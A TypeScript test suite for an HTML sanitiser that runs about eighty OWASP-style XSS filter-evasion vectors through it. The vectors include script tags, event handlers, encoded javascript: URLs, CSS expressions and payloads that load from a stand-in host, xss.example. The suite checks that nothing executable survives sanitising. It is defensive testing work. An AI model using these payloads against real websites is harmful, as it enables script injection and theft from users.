import { INERT_LINK_CLASS, isSafeImageSource, sanitizeHtml, sanitizeStyle } from './safeHtml.ts';

/** Filter-evasion vectors after the OWASP cheat sheet, each written to count a run in `window.hits`. */
const VECTORS: readonly string[] = [
  '<script>hits++</script>',
  '<SCRIPT SRC=https://xss.example/xss.js></SCRIPT>',
  '<IMG SRC="javascript:hits++;">',
  '<IMG SRC=javascript:hits++>',
  '<IMG SRC=JaVaScRiPt:hits++>',
  '<IMG SRC=`javascript:hits++`>',
  '<a onmouseover="hits++">xxs link</a>',
  '<IMG """><SCRIPT>hits++</SCRIPT>"\\>',
  '<IMG SRC=javascript:String.fromCharCode(88,83,83)>',
  '<IMG SRC=# onmouseover="hits++">',
  '<IMG SRC= onmouseover="hits++">',
  '<IMG onmouseover="hits++">',
  '<IMG SRC=/ onerror="hits++"></img>',
  '<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058hits++">',
  '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;hits++>',
  '<IMG SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058hits++>',
  '<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;hits++>',
  '<IMG SRC="jav\tascript:hits++;">',
  '<IMG SRC="jav&#x09;ascript:hits++;">',
  '<IMG SRC="jav&#x0A;ascript:hits++;">',
  '<IMG SRC=" &#14;  javascript:hits++;">',
  '<SCRIPT/XSS SRC="https://xss.example/xss.js"></SCRIPT>',
  '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=hits++>',
  '<<SCRIPT>hits++;//<</SCRIPT>',
  '<SCRIPT SRC=//xss.example/.j>',
  '<IMG SRC="`<javascript:hits++>`"',
  '<iframe src=http://xss.example/scriptlet.html <',
  '</TITLE><SCRIPT>hits++;</SCRIPT>',
  '<INPUT TYPE="IMAGE" SRC="javascript:hits++;">',
  '<BODY BACKGROUND="javascript:hits++">',
  '<IMG DYNSRC="javascript:hits++">',
  '<IMG LOWSRC="javascript:hits++">',
  '<STYLE>li {list-style-image: url("javascript:hits++");}</STYLE><UL><LI>XSS</br>',
  '<svg/onload=hits++>',
  '<svg><script>hits++</script></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=hits++>',
  '<BODY ONLOAD=hits++>',
  '<BGSOUND SRC="javascript:hits++;">',
  '<BR SIZE="&{hits++}">',
  '<LINK REL="stylesheet" HREF="javascript:hits++;">',
  '<LINK REL="stylesheet" HREF="http://xss.example/xss.css">',
  "<STYLE>@import'http://xss.example/xss.css';</STYLE>",
  '<META HTTP-EQUIV="Link" Content="<http://xss.example/xss.css>; REL=stylesheet">',
  '<STYLE>BODY{-moz-binding:url("http://xss.example/xssmoz.xml#xss")}</STYLE>',
  '<IMG STYLE="xss:expr/*XSS*/ession(hits++)">',
  '<STYLE TYPE="text/javascript">hits++;</STYLE>',
  '<STYLE>.XSS{background-image:url("javascript:hits++");}</STYLE><A CLASS=XSS></A>',
  '<STYLE type="text/css">BODY{background:url("javascript:hits++")}</STYLE>',
  '<XSS STYLE="behavior: url(xss.htc);">',
  '<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:hits++;">',
  '<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K">',
  '<IFRAME SRC="javascript:hits++;"></IFRAME>',
  '<IFRAME SRC=# onmouseover="hits++"></IFRAME>',
  '<FRAMESET><FRAME SRC="javascript:hits++;"></FRAMESET>',
  '<TABLE BACKGROUND="javascript:hits++">',
  '<TABLE><TD BACKGROUND="javascript:hits++">',
  '<DIV STYLE="background-image: url(javascript:hits++)">',
  '<DIV STYLE="background-image:\\0075\\0072\\006C\\0028\'\\006a\\0061\\0076\\0061\\0073\\0063\\0072\\0069\\0070\\0074\\003a\\0061\\006c\\0065\\0072\\0074\\0028.1027\\0058.1053\\0053\\0027\\0029\'\\0029">',
  '<DIV STYLE="width: expression(hits++);">',
  '<!--[if gte IE 4]><SCRIPT>hits++;</SCRIPT><![endif]-->',
  '<BASE HREF="javascript:hits++;//">',
  '<OBJECT TYPE="text/x-scriptlet" DATA="http://xss.example/scriptlet.html"></OBJECT>',
  '<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIiB4bWxucz0iaHR0cDovL3d3dy53My5vcmcv">',
  '<a href="javascript:hits++">click</a>',
  '<a href="jav&#x09;ascript:hits++">click</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5oaXRzKys8L3NjcmlwdD4=">click</a>',
  '<form action="javascript:hits++"><button>go</button></form>',
  '<button formaction="javascript:hits++">go</button>',
  '<details open ontoggle=hits++>',
  '<video><source onerror="hits++"></video>',
  '<audio src=x onerror=hits++>',
  '<img srcset="x 1x, javascript:hits++ 2x">',
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%">cover</div>',
  '<p style="color:red;background:url(https://xss.example/track.png)">track</p>',
  '<noscript><p title="</noscript><img src=x onerror=hits++>">',
  '<template><script>hits++</script></template>',
  '<img src="data:image/svg+xml,<svg onload=hits++>">',
];

const ALLOWED = new Set(
  'A ABBR B BLOCKQUOTE BR CAPTION CENTER CODE DD DEL DIV DL DT EM FIGCAPTION FIGURE FONT H1 H2 H3 H4 H5 H6 HR I IMG INS LI MARK OL P PRE Q S SMALL SPAN STRIKE STRONG SUB SUP TABLE TBODY TD TFOOT TH THEAD TR U UL'.split(
    ' ',
  ),
);

/** Every way the output could still run, load or submit something. */
function faults(html: string): string[] {
  const box = document.createElement('div');
  box.innerHTML = html;
  const found: string[] = [];
  for (const el of box.querySelectorAll('*')) {
    if (!ALLOWED.has(el.tagName)) found.push(`tag ${el.tagName}`);
    for (const attr of el.attributes) {
      const name = attr.name.toLowerCase();
      if (name.startsWith('on')) found.push(`handler ${name}`);
      if (['href', 'action', 'formaction', 'background', 'srcset', 'data', 'dynsrc', 'lowsrc'].includes(name))
        found.push(`address ${name}`);
      if (name === 'src' && !/^https?:\/\//i.test(attr.value) && /:/.test(attr.value)) found.push(`src ${attr.value}`);
      if (name === 'style' && /url|expression|import|binding|behavior|position|\\/i.test(attr.value))
        found.push(`style ${attr.value}`);
    }
  }
  return found;
}

describe('sanitising server HTML', () => {
  it.each(VECTORS)('leaves nothing that runs or loads: %s', (vector) => {
    expect(faults(sanitizeHtml(vector))).toEqual([]);
  });

  it('keeps text structure, pictures and harmless styles', () => {
    const out = sanitizeHtml(
      '<p style="color: #ED244A; font-size: 14px">Brand-new</p><ul><li>8GB</li></ul>' +
        '<img src="https://img.example/a.jpg" alt="front" width="300"><table><tr><td colspan="2">x</td></tr></table>',
    );
    expect(out).toBe(
      '<p style="color: #ED244A; font-size: 14px">Brand-new</p><ul><li>8GB</li></ul>' +
        '<img src="https://img.example/a.jpg" alt="front" width="300"><table><tbody><tr><td colspan="2">x</td></tr></tbody></table>',
    );
  });

  it('keeps a link as inert text that looks like a link', () => {
    expect(sanitizeHtml('<a href="https://shop.example" target="_blank">shop</a>')).toBe(
      `<a class="${INERT_LINK_CLASS}">shop</a>`,
    );
  });

  it.each([
    [null, ''],
    [undefined, ''],
    ['', ''],
    ['plain text & more', 'plain text & more'],
  ])('gives %j as %j', (html, out) => {
    expect(sanitizeHtml(html)).toBe(out);
  });
});

describe('the style and picture lists', () => {
  it.each([
    ['color: red; font-weight: bold', 'color: red; font-weight: bold'],
    ['color: rgb(237, 36, 74)', 'color: rgb(237, 36, 74)'],
    ['background-image: url(x.png); color: red', 'color: red'],
    ['color: red !important', ''],
    ['width: expression(alert(1))', ''],
    ['width: calc(100% - 1px)', ''],
    ['color: var(--x)', ''],
    ['font-family: "Evil"', ''],
    ['c\\olor: red', ''],
    ['color: red /* x */', ''],
    ['position: fixed', ''],
  ])('style %j keeps %j', (style, kept) => {
    expect(sanitizeStyle(style)).toBe(kept);
  });

  it.each([
    ['https://img.example/a.jpg', true],
    ['http://img.example/a.jpg', true],
    ['/public/a.jpg', true],
    ['public/a.jpg', true],
    ['//img.example/a.jpg', false],
    ['javascript:alert(1)', false],
    ['data:image/png;base64,AAAA', false],
    ['java\tscript:alert(1)', false],
    ['', false],
  ])('picture %j allowed: %s', (src, allowed) => {
    expect(isSafeImageSource(src)).toBe(allowed);
  });
});
